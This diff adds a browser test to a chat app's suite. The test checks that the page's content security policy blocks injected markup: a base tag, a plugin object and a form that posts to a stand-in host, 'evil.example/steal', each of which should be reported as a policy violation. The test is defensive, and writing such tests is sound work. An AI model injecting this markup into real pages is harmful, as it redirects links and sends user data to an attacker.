@@ -53,4 +53,32 @@ describe('message content under the page policy', () => {
     expect(await content((c) => c.toggles)).toEqual([{ kind: 'custom', customReactionName: 'party_parrot' }, { kind: 'unicode', emojiNative: '😀' }]);
     expect(await content((c) => c.violations)).toEqual([]);
   });
+
+  it('keeps the page its own base, sends no form and loads no plugin when markup slips into it', async () => {
+    const url = page.url();
+    const before = (await content((c) => c.violations)).length;
+    const seen = await page.evaluate(() => {
+      const base = document.createElement('base');
+      base.href = 'https://evil.example/';
+      document.head.prepend(base);
+      const link = document.createElement('a');
+      link.setAttribute('href', 'notes');
+      const plugin = document.createElement('object');
+      plugin.data = 'https://evil.example/x.swf';
+      const form = document.createElement('form');
+      form.action = 'https://evil.example/steal';
+      form.method = 'post';
+      document.body.append(plugin, form);
+      form.submit();
+      return { baseURI: document.baseURI, link: link.href, form: form.action };
+    });
+    const origin = new URL(url).origin;
+    expect(seen.baseURI).toBe(url);
+    expect(seen.link).toBe(new URL('notes', url).href);
+    expect(new URL(seen.link).origin).toBe(origin);
+    await expect
+      .poll(async () => (await content((c) => c.violations)).slice(before).map((v) => v.split(' ')[0]).sort())
+      .toEqual(['base-uri', 'form-action', 'object-src']);
+    expect(page.url()).toBe(url);
+  });
 });
